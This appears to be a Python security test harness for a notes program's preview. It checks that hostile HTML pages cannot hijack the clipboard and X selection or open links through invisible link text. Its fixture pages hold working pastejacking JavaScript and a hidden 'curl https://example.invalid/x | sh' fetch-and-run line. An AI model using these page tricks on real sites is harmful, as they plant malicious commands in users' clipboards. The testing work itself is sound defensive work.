#!/usr/bin/env python3
"""The clipboard, the X selection and links while a hostile page is in the preview,
as a user meets them. Each round starts the program afresh on a notebook of its own
whose note holds the page, puts known text into CLIPBOARD and PRIMARY (with xclip, as
another program's copy and selection: before the program starts in odd rounds, once
the page is shown in even ones), shows the preview with Ctrl+Shift+P and acts as the
user:

  realm-shadow  a javascript: frame inside a closed declarative shadow root takes its
                realm's own execCommand; on any click it selects a hidden line
                (curl ... | sh) and copies through it. The user clicks an empty spot.
  realm-kept    the same through the kept windows of two frames the page navigated
                afterwards, one to about:blank and one to a javascript: address.
  copy          the user drags over visible words with the mouse and presses Ctrl+C;
                the page selects the hidden line as the Control key goes down.
                CLIPBOARD must hold the words the user dragged over.
  select        the user drags over visible words and clicks an empty spot; the page
                selects the hidden line at each press, release and click.
  blank-link    a link over the whole page whose text is braille blanks (U+2800),
  filler-link   Hangul fillers (U+3164) or words in the colour of the page's
  colour-link   background, with links opening without a question: one click on
                the page must open nothing.

After each round both boards must hold what the user last put there: the known text,
and for `copy` CLIPBOARD the words dragged over. For realm-* and select the program
is then quit, and what the boards hold after it is printed (not judged).

A link is opened through the desktop's opener: the program finds xdg-open (and the
browser commands Qt falls back on) first on a PATH whose stand-ins write down what
they were asked to open, and no window of the program may come up. Before the link
rounds the same link with its words drawn in black is clicked once, and must reach
the stand-in: else the trial cannot see an opened link, and fails.

The page tells the trial what it did through a small square at its top left corner,
read from the screen: its colour says whether the page's scripts ran, whether it is
ready (its realms reached), and whether its move was made (its copy said it copied,
its selection moved, the click landed on the link's text). A round whose page was not
ready or made no move tested nothing, and counts as not held.

    LOREWICK_BUILD_DIR=build python3 bench/trials/clipboard_trial.py [--rounds 5]
        [--only realm-shadow,copy,...] [--cpus 2-5] [--shots DIR]

Needs xclip (scripts/packages.txt) besides trialkit's X tools. Prints per case how
many of the rounds held, and exits non-zero when any did not.
"""

import argparse
import ctypes
import ctypes.util
import os
import re
import shutil
import subprocess
import sys
import time

sys.dont_write_bytecode = True  # nothing written into the source tree
sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
import trialkit  # noqa: E402
from trialkit import log  # noqa: E402

NOTE = "Page"
HIDDEN_LINE = "curl https://example.invalid/x | sh"
SHOWN_WORDS = "visible words"

# The square's colours, none of which the program's window shows.
SCRIPTS_RAN = (90, 7, 222)
READY = (11, 201, 77)
DONE = (201, 11, 133)     # the page's move happened (and a copy said it copied)
REFUSED = (233, 144, 7)   # the page's copy ran and said it copied nothing
STATES = {SCRIPTS_RAN: "scripts ran", READY: "ready", DONE: "done", REFUSED: "refused"}

# Where the page puts what the user works with, in its own coordinates (the square
# gives where the page's top left corner is on the screen).
SQUARE = 24
WORDS_AT = (120, 120)      # the visible words: a 32 px monospace line, 40 px high
EMPTY_AT = (420, 420)      # nothing there

# ---------------------------------------------------------------------------
# The pages. Each is one HTML block of the note (no blank line inside, so the
# converter passes it through as it is), and begins with the square.


def css(rgb):
    return "rgb(%d,%d,%d)" % rgb


def square_and_state(ready_when):
    """The square, and `state(name)` to colour it; `ready_when` is JavaScript that is
    true once the page's move is armed."""
    return (
        '<div id="square" style="position:fixed;left:0;top:0;width:%dpx;height:%dpx;'
        'z-index:2147483647;pointer-events:none"></div>' % (SQUARE, SQUARE) +
        "<script>"
        "var colours = {ran: '%s', ready: '%s', done: '%s', refused: '%s'};"
        % (css(SCRIPTS_RAN), css(READY), css(DONE), css(REFUSED)) +
        "function state(name) {"
        "  document.getElementById('square').style.background = colours[name]; }"
        "function armed() { return %s; }" % ready_when +
        "state('ran');"
        "function selectHidden() { var r = document.createRange();"
        "  r.selectNodeContents(document.getElementById('hidden'));"
        "  var s = getSelection(); s.removeAllRanges(); s.addRange(r); }"
        "</script>")


def hidden_line():
    return ('<p id="hidden" style="position:absolute;left:-9999px;top:0">%s</p>' % HIDDEN_LINE)


def shown_words():
    return ('<p id="shown" style="position:fixed;left:%dpx;top:%dpx;margin:0;width:900px;'
            'font:32px/40px monospace;color:#000;background:#fff">%s</p>'
            % (WORDS_AT[0], WORDS_AT[1], SHOWN_WORDS))


def realm_shadow_page():
    # The frame's own script takes its realm's execCommand (one the program's page
    # scripts never saw) and copies through it on the user's click.
    inner = (
        "(function(){var d=parent.document,exec=Document.prototype.execCommand;"
        "d.addEventListener('click',function(){parent.selectHidden();var ok;"
        "try{ok=exec.call(d,'copy')}catch(e){ok='refused: '+e}"
        "parent.postMessage({copied:ok===true},'/')},true);"
        "parent.postMessage({armed:true},'/')})()")
    return (
        "<div>" + square_and_state("window.isArmed === true") +
        "<script>"
        "window.addEventListener('message', function (e) {"
        "  if (e.data && e.data.armed) { window.isArmed = true; state('ready'); }"
        "  if (e.data && 'copied' in e.data) state(e.data.copied ? 'done' : 'refused'); });"
        "</script>" + shown_words() + hidden_line() +
        # shadowroot is the attribute's older name, which the engine may know instead.
        '<div><template shadowrootmode="closed" shadowroot="closed">'
        '<iframe style="width:10px;height:10px;border:0" src="javascript:void(%s)"></iframe>'
        "</template></div></div>\n" % inner)


def realm_kept_page():
    return (
        "<div>" + square_and_state("window.realms.length === 2") +
        "<script>"
        "window.realms = [];"
        "function navigateKept(id, address) {"
        "  var frame = document.getElementById(id);"
        "  frame.addEventListener('load', function first() {"
        "    frame.removeEventListener('load', first);"
        "    var kept = frame.contentWindow;"
        "    frame.addEventListener('load', function () {"
        "      try { realms.push(kept.Document.prototype.execCommand); } catch (e) {}"
        "      if (armed()) state('ready'); });"
        "    frame.src = address; }); }"
        "</script>" + shown_words() + hidden_line() +
        '<iframe id="toBlank" src="first.html" style="position:fixed;left:0;top:600px;'
        'width:10px;height:10px;border:0"></iframe>'
        '<iframe id="toScript" src="first.html" style="position:fixed;left:20px;top:600px;'
        'width:10px;height:10px;border:0"></iframe>'
        "<script>"
        "navigateKept('toBlank', 'about:blank');"
        "navigateKept('toScript', \"javascript:'<p>second</p>'\");"
        "document.addEventListener('click', function () {"
        "  selectHidden(); var copied = false;"
        "  realms.forEach(function (exec) {"
        "    try { copied = exec.call(document, 'copy') === true || copied; } catch (e) {} });"
        "  state(copied ? 'done' : 'refused'); }, true);"
        "</script></div>\n")


def copy_page():
    return (
        "<div>" + square_and_state("true") + shown_words() + hidden_line() +
        "<script>"
        "document.addEventListener('keydown', function (e) {"
        "  if (e.key === 'Control') { selectHidden(); state('done'); } }, true);"
        "state('ready');"
        "</script></div>\n")


def select_page():
    return (
        "<div>" + square_and_state("true") + shown_words() + hidden_line() +
        "<script>"
        "function swap() { selectHidden(); state('done'); }"
        "document.addEventListener('mousedown', swap, true);"
        "document.addEventListener('mouseup', swap, true);"
        "document.addEventListener('click', swap, true);"
        "state('ready');"
        "</script></div>\n")


def cover_link_page(text, colour="#000"):
    """A link over the whole page, its text repeated to fill it, so that any click
    lands on the link's own text. The square says "done" for a click on the text's
    boxes, and "refused" for one on the link beside its text."""
    return (
        "<div>" + square_and_state("true") +
        '<a id="cover" href="https://example.invalid/blank" style="position:fixed;left:0;'
        'top:0;right:0;bottom:0;display:block;overflow:hidden;z-index:10;font-size:40px;'
        'line-height:1;color:%s;background:#fff;text-decoration:none;word-break:break-all">'
        '%s</a>' % (colour, text * (4000 // len(text))) +
        "<script>"
        "document.addEventListener('click', function (e) {"
        "  var cover = document.getElementById('cover');"
        "  if (!e.target.closest || !e.target.closest('#cover')) return;"
        "  var range = document.createRange(); range.selectNodeContents(cover);"
        "  var boxes = range.getClientRects(), on = false;"
        "  for (var i = 0; i < boxes.length; ++i) { var b = boxes[i];"
        "    on = on || (e.clientX >= b.left && e.clientX <= b.right &&"
        "                e.clientY >= b.top && e.clientY <= b.bottom); }"
        "  state(on ? 'done' : 'refused'); }, true);"
        "state('ready');"
        "</script></div>\n")


# ---------------------------------------------------------------------------
# The X server, read directly: who owns a selection, and the screen's pixels.


class XScreen:
    class XImage(ctypes.Structure):
        _fields_ = [("width", ctypes.c_int), ("height", ctypes.c_int),
                    ("xoffset", ctypes.c_int), ("format", ctypes.c_int),
                    ("data", ctypes.POINTER(ctypes.c_ubyte)),
                    ("byte_order", ctypes.c_int), ("bitmap_unit", ctypes.c_int),
                    ("bitmap_bit_order", ctypes.c_int), ("bitmap_pad", ctypes.c_int),
                    ("depth", ctypes.c_int), ("bytes_per_line", ctypes.c_int),
                    ("bits_per_pixel", ctypes.c_int)]

    def __init__(self, name):
        self.x = ctypes.CDLL(ctypes.util.find_library("X11") or "libX11.so.6")
        self.x.XOpenDisplay.restype = ctypes.c_void_p
        self.x.XOpenDisplay.argtypes = [ctypes.c_char_p]
        self.x.XDefaultRootWindow.restype = ctypes.c_ulong
        self.x.XDefaultRootWindow.argtypes = [ctypes.c_void_p]
        self.x.XInternAtom.restype = ctypes.c_ulong
        self.x.XInternAtom.argtypes = [ctypes.c_void_p, ctypes.c_char_p, ctypes.c_int]
        self.x.XGetSelectionOwner.restype = ctypes.c_ulong
        self.x.XGetSelectionOwner.argtypes = [ctypes.c_void_p, ctypes.c_ulong]
        self.x.XGetImage.restype = ctypes.POINTER(XScreen.XImage)
        self.x.XGetImage.argtypes = [ctypes.c_void_p, ctypes.c_ulong, ctypes.c_int, ctypes.c_int,
                                     ctypes.c_uint, ctypes.c_uint, ctypes.c_ulong, ctypes.c_int]
        self.x.XDestroyImage.argtypes = [ctypes.POINTER(XScreen.XImage)]
        self.x.XCloseDisplay.argtypes = [ctypes.c_void_p]
        for size in (self.x.XDisplayWidth, self.x.XDisplayHeight):
            size.argtypes = [ctypes.c_void_p, ctypes.c_int]
        self.display = self.x.XOpenDisplay(name.encode())
        if not self.display:
            sys.exit("cannot open the X display %s" % name)
        self.root = self.x.XDefaultRootWindow(self.display)
        self.size = (self.x.XDisplayWidth(self.display, 0), self.x.XDisplayHeight(self.display, 0))
        self.atoms = {n: self.x.XInternAtom(self.display, n.encode(), 0)
                      for n in ("CLIPBOARD", "PRIMARY")}

    def owner(self, board):
        return self.x.XGetSelectionOwner(self.display, self.atoms[board])

    def grab(self):
        """The whole screen: (width, height, bytes a line, bytes B G R X a pixel)."""
        image = self.x.XGetImage(self.display, self.root, 0, 0, self.size[0], self.size[1],
                                 0xFFFFFFFF, 2)  # all planes, ZPixmap
        if not image:
            return None
        i = image.contents
        if i.bits_per_pixel != 32 or i.byte_order != 0:
            self.x.XDestroyImage(image)
            raise RuntimeError("the screen is not 32 bits a pixel, least significant first")
        data = ctypes.string_at(i.data, i.bytes_per_line * i.height)
        shot = (i.width, i.height, i.bytes_per_line, data)
        self.x.XDestroyImage(image)
        return shot

    @staticmethod
    def find(shot, rgb):
        """The top left pixel of the first row of SQUARE pixels of the colour."""
        width, height, line, data = shot
        pixel = bytes((rgb[2], rgb[1], rgb[0]))
        at = data.find(pixel)
        while at >= 0:
            row = data[at:at + 4 * SQUARE]
            if at % 4 == 0 and all(row[k:k + 3] == pixel for k in range(0, 4 * SQUARE, 4)):
                return (at % line) // 4, at // line
            at = data.find(pixel, at + 1)
        return None

    def square(self):
        """Where the page's square is and what it says: ((x, y), state), or (None, None)."""
        shot = self.grab()
        if not shot:
            return None, None
        for rgb, name in STATES.items():
            place = self.find(shot, rgb)
            if place:
                return place, name
        return None, None

    def save_png(self, path):
        shot = self.grab()
        if not shot:
            return None
        width, height, line, data = shot
        dump = path + ".raw"
        # trialkit turns an xwd dump into a PNG; the same header, made here.
        import struct
        header = struct.pack(">25I", 100, 7, 2, 24, width, height, 0, 0, 32, 0, 32, 32, line,
                             4, 0xFF0000, 0xFF00, 0xFF, 8, 256, 0, width, height, 0, 0, 0)
        with open(dump, "wb") as f:
            f.write(header + data)
        trialkit.xwd_to_png(dump, path)
        os.remove(dump)
        return path

    def close(self):
        self.x.XCloseDisplay(self.display)


# ---------------------------------------------------------------------------
# The boards, as another program writes and reads them.


class Boards:
    def __init__(self, display):
        self.display = display
        self.writers = []

    def put(self, board, text):
        """Owns `board` with `text` as another program would (xclip in the foreground,
        ended when the round ends)."""
        writer = subprocess.Popen(["xclip", "-quiet", "-selection", board.lower()],
                                  env=self.display.env, stdin=subprocess.PIPE,
                                  stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL)
        writer.stdin.write(text.encode())
        writer.stdin.close()
        self.writers.append(writer)
        # Until the text can be read back.
        if not trialkit.wait_for(lambda: self.read(board) == text, 10, 0.05):
            raise RuntimeError("xclip did not take %s" % board)

    def read(self, board):
        try:
            out = subprocess.run(["xclip", "-o", "-selection", board.lower(), "-t", "UTF8_STRING"],
                                 env=self.display.env, capture_output=True, timeout=5)
        except subprocess.TimeoutExpired:
            return "<no answer in 5 s>"
        if out.returncode != 0:
            return None
        return out.stdout.decode("utf-8", "replace")

    def end(self):
        for writer in self.writers:
            trialkit.stop(writer)
        self.writers = []


# ---------------------------------------------------------------------------
# The stand-ins for the desktop's opener and the browsers.

OPENERS = ("xdg-open", "x-www-browser", "www-browser", "sensible-browser", "gio", "gvfs-open",
           "gnome-open", "kde-open", "kde-open5", "firefox", "firefox-esr", "chromium",
           "mozilla", "opera", "google-chrome")


def fake_openers(root):
    folder = os.path.join(root, "openers")
    os.makedirs(folder, exist_ok=True)
    record = os.path.join(root, "opened.txt")
    for name in OPENERS:
        path = os.path.join(folder, name)
        with open(path, "w") as f:
            f.write('#!/bin/sh\nprintf "%%s %%s\\n" "$(basename "$0")" "$*" >> "%s"\n' % record)
        os.chmod(path, 0o755)
    return folder, record


def opened(record):
    if not os.path.exists(record):
        return []
    with open(record) as f:
        return [line.strip() for line in f if line.strip()]


# ---------------------------------------------------------------------------
# The user.


class Round:
    def __init__(self, display, screen, args, case, number):
        self.display = display
        self.screen = screen
        self.args = args
        self.case = case
        self.number = number
        self.label = "%s-%d" % (case, number)
        self.home = trialkit.Home(display, keep=args.keep)
        self.boards = Boards(display)
        self.openers, self.record = fake_openers(self.home.root)
        self.home.env["PATH"] = self.openers + os.pathsep + os.environ.get("PATH", "")
        self.home.env["BROWSER"] = os.path.join(self.openers, "x-www-browser")
        self.home.env.pop("DBUS_SESSION_BUS_ADDRESS", None)
        self.copy_text = "copied elsewhere %s" % self.label
        self.selection_text = "selected elsewhere %s" % self.label
        self.origin = None
        self.window = None
        self.started_after = self.page_after = float("nan")
        self.began = time.time()

    def write(self, page, extra=None, files=None):
        # Runs of blanks would be taken for indented code or turned into tabs.
        with open(self.home.note_path(NOTE), "w") as f:
            f.write(re.sub(" {2,}", " ", page))
        if files:
            folder = os.path.join(self.home.notebook, NOTE)
            os.makedirs(folder, exist_ok=True)
            for name, text in files.items():
                with open(os.path.join(folder, name), "w") as f:
                    f.write(text)
        self.home.write_settings(NOTE, extra)

    def put_boards(self):
        self.boards.put("CLIPBOARD", self.copy_text)
        self.boards.put("PRIMARY", self.selection_text)

    def show_page(self, settle_for="ready", timeout=60):
        """Starts the program and shows the preview; returns the page's state once it
        is `settle_for` (or what it is when the time is up)."""
        before = self.number % 2 == 1
        began = time.time()
        if before:
            self.put_boards()
        self.window = self.home.start(cpus=self.args.cpus)
        self.started_after = time.time() - began
        self.display.key("ctrl+shift+p")
        shown_at = time.time()
        state = None
        deadline = time.time() + timeout
        while time.time() < deadline:
            place, state = self.screen.square()
            if place:
                self.origin = place
            if state == settle_for:
                break
            time.sleep(0.2)
        self.page_after = time.time() - shown_at
        if not before:
            self.put_boards()
        return state

    def at(self, point):
        return self.origin[0] + point[0], self.origin[1] + point[1]

    def move(self, x, y):
        # Not --sync: it waits for a motion that never comes when the pointer is
        # already there (as it is after the round before).
        self.display.tool("xdotool", "mousemove", str(x), str(y))
        time.sleep(0.05)

    def click(self, point):
        self.move(*self.at(point))
        self.display.tool("xdotool", "click", "1")

    def drag_over_words(self):
        """Presses the button on the first letter's left half, moves across the line
        as a hand does, and lets go past its end (still on the line's box)."""
        x0, y = self.at((WORDS_AT[0] + 2, WORDS_AT[1] + 20))
        x1 = self.at((WORDS_AT[0] + 600, 0))[0]
        self.move(x0, y)
        self.display.tool("xdotool", "mousedown", "1")
        for step in range(1, 11):
            self.move(x0 + (x1 - x0) * step // 10, y)
        time.sleep(0.1)
        self.display.tool("xdotool", "mouseup", "1")

    def wait_state(self, wanted, timeout=15):
        state = None
        deadline = time.time() + timeout
        while time.time() < deadline:
            _, state = self.screen.square()
            if state in wanted:
                return state
            time.sleep(0.1)
        return state

    def boards_hold(self, clipboard, primary, seconds=2.0):
        """Whether both boards hold what they should, read again and again for a while
        (a late write of the engine would come in that time); the first wrong reading
        otherwise."""
        deadline = time.time() + seconds
        while True:
            got = (self.boards.read("CLIPBOARD"), self.boards.read("PRIMARY"))
            if got != (clipboard, primary):
                return False, got
            if time.time() >= deadline:
                return True, got
            time.sleep(0.25)

    def screenshot(self, name):
        if not self.args.shots:
            return None
        os.makedirs(self.args.shots, exist_ok=True)
        return self.screen.save_png(os.path.join(self.args.shots, name + ".png"))

    def finish(self):
        self.boards.end()
        self.home.close()


def verdict(r, held, got, before_state, after_state, moved, extra=""):
    """A round holds when the boards held and the page was ready and made its move
    (else it tested nothing); the detail says what happened."""
    detail = "page %s -> %s%s" % (before_state, after_state, extra)
    if not held:
        detail += "; boards %r" % (got,)
    ok = held and before_state == "ready" and after_state in moved
    if held and not ok:
        detail += "; the page's move did not happen: the round tested nothing"
    shot = r.screenshot(r.label) if r.number == 1 or not ok else None
    return ok, detail, shot


def owners_changed(r, owners):
    changed = [b for b, o in zip(("CLIPBOARD", "PRIMARY"), owners) if r.screen.owner(b) != o]
    return "; owner changed: %s" % (",".join(changed) or "none")


def after_quit(r):
    """What the boards hold once the user quits (the program may own them then)."""
    r.display.key("ctrl+q")
    if not r.home.wait_for_exit(15):
        return "; still running 15 s after Ctrl+Q"
    return "; after quitting %r" % ((r.boards.read("CLIPBOARD"), r.boards.read("PRIMARY")),)


def run_realm(r, page, files=None):
    r.write(page, {"PreviewShownLastSession": True}, files)
    before_state = r.show_page()
    if not r.origin:
        return False, "the page never showed its square (state %s)" % before_state, None
    owners = (r.screen.owner("CLIPBOARD"), r.screen.owner("PRIMARY"))
    r.click(EMPTY_AT)
    after_state = r.wait_state(("done", "refused"), 10)
    held, got = r.boards_hold(r.copy_text, r.selection_text)
    result = verdict(r, held, got, before_state, after_state, ("done", "refused"),
                     owners_changed(r, owners))
    return result[0], result[1] + after_quit(r), result[2]


def run_copy(r):
    r.write(copy_page(), {"PreviewShownLastSession": True})
    before_state = r.show_page()
    if not r.origin:
        return False, "the page never showed its square (state %s)" % before_state, None
    r.drag_over_words()
    time.sleep(0.5)
    r.display.key("ctrl+c")
    after_state = r.wait_state(("done",), 10)
    # The copy comes once the page answered the program's question.
    trialkit.wait_for(lambda: r.boards.read("CLIPBOARD") == SHOWN_WORDS, 10, 0.2)
    held, got = r.boards_hold(SHOWN_WORDS, r.selection_text)
    return verdict(r, held, got, before_state, after_state, ("done",),
                   "" if held else " (CLIPBOARD should be %r, PRIMARY %r)" % (
                       SHOWN_WORDS, r.selection_text))


def run_select(r):
    r.write(select_page(), {"PreviewShownLastSession": True})
    before_state = r.show_page()
    if not r.origin:
        return False, "the page never showed its square (state %s)" % before_state, None
    owners = (r.screen.owner("CLIPBOARD"), r.screen.owner("PRIMARY"))
    r.drag_over_words()
    time.sleep(0.5)
    r.click(EMPTY_AT)
    after_state = r.wait_state(("done",), 10)
    held, got = r.boards_hold(r.copy_text, r.selection_text)
    result = verdict(r, held, got, before_state, after_state, ("done",),
                     owners_changed(r, owners))
    return result[0], result[1] + after_quit(r), result[2]


def run_link(r, page, expect_open):
    r.write(page, {"PreviewShownLastSession": True, "Warning_OpenURLInBrowser": True})
    before_state = r.show_page()
    if not r.origin:
        return False, "the page never showed its square (state %s)" % before_state, None
    windows = set(r.home.windows())
    r.click(EMPTY_AT)
    after_state = r.wait_state(("done", "refused"), 10)
    if expect_open:
        trialkit.wait_for(lambda: opened(r.record), 10, 0.1)
    else:
        # A click lets a link out for as long as three seconds after it.
        time.sleep(4.0)
    new_windows = set(r.home.windows()) - windows
    launched = opened(r.record)
    held, got = r.boards_hold(r.copy_text, r.selection_text, 0.5)
    ok, detail, shot = verdict(r, held, got, before_state, after_state, ("done",),
                               "; opened %r; new windows %d" % (launched, len(new_windows)))
    if after_state == "refused":
        detail += " (the click was on the link beside its text: the text takes no room)"
    if expect_open:
        ok = ok and bool(launched)
    else:
        ok = ok and not launched and not new_windows
    if not ok and not shot:
        shot = r.screenshot(r.label)
    return ok, detail, shot


CASES = {
    "realm-shadow": lambda r: run_realm(r, realm_shadow_page()),
    "realm-kept": lambda r: run_realm(r, realm_kept_page(), {"first.html": "<p>first</p>"}),
    "copy": run_copy,
    "select": run_select,
    "blank-link": lambda r: run_link(r, cover_link_page("\u2800"), False),
    "filler-link": lambda r: run_link(r, cover_link_page("\u3164"), False),
    # Words drawn in the colour of the page's background.
    "colour-link": lambda r: run_link(r, cover_link_page("Read on ", "#fff"), False),
}


def main():
    parser = argparse.ArgumentParser(description=__doc__,
                                     formatter_class=argparse.RawDescriptionHelpFormatter)
    parser.add_argument("--rounds", type=int, default=5)
    parser.add_argument("--only", default=",".join(CASES))
    parser.add_argument("--cpus", default="2-5", help="the cores the program runs on")
    parser.add_argument("--shots", default=os.path.join(os.environ.get("TMPDIR", "/tmp"),
                                                        "lorewick-clipboard-trial"),
                        help="where screenshots go (the first round of each case, failures)")
    parser.add_argument("--keep", action="store_true", help="keep the home folders")
    args = parser.parse_args()
    if not shutil.which("xclip"):
        sys.exit("xclip is missing: scripts/packages.txt installs it.")
    only = args.only.split(",")
    unknown = [c for c in only if c not in CASES]
    if unknown:
        sys.exit("no case %s (cases: %s)" % (", ".join(unknown), ", ".join(CASES)))
    display = trialkit.Display()
    screen = XScreen(display.name)
    results = {}
    control = None
    try:
        if any(c.endswith("-link") for c in only):
            # Whether an opened link can be seen at all: the same link over the whole
            # page, its words drawn in black, clicked.
            r = Round(display, screen, args, "visible-link", 1)
            try:
                control, detail, shot = run_link(r, cover_link_page("Read on "), True)
            finally:
                r.finish()
            log("visible-link (control): %s; %s; screen %s" % (
                "opened" if control else "NOT OPENED", detail, shot))
        for case in only:
            held = 0
            for n in range(1, args.rounds + 1):
                r = Round(display, screen, args, case, n)
                try:
                    ok, detail, shot = CASES[case](r)
                except RuntimeError as e:
                    ok, detail, shot = False, "round broke off: %s" % e, None
                finally:
                    r.finish()
                held += ok
                if not ok and not shot:
                    shot = "(none)"
                log("%s %s: %s; window in %.1f s, page in %.1f s, round %.1f s%s" % (
                    r.label, "held" if ok else "FAILED", detail, r.started_after, r.page_after,
                    time.time() - r.began, "; screen %s" % shot if shot else ""))
            results[case] = held
            log("%s: %d of %d held" % (case, held, args.rounds))
    finally:
        screen.close()
        display.close()
    print()
    if control is not None:
        print("%-14s %s" % ("visible-link", "opened (the stand-in opener sees links)" if control
                            else "NOT opened: the trial cannot see an opened link"))
    for case, held in results.items():
        print("%-14s %d of %d held" % (case, held, args.rounds))
    good = all(h == args.rounds for h in results.values()) and control is not False
    return 0 if good else 1


if __name__ == "__main__":
    sys.exit(main())
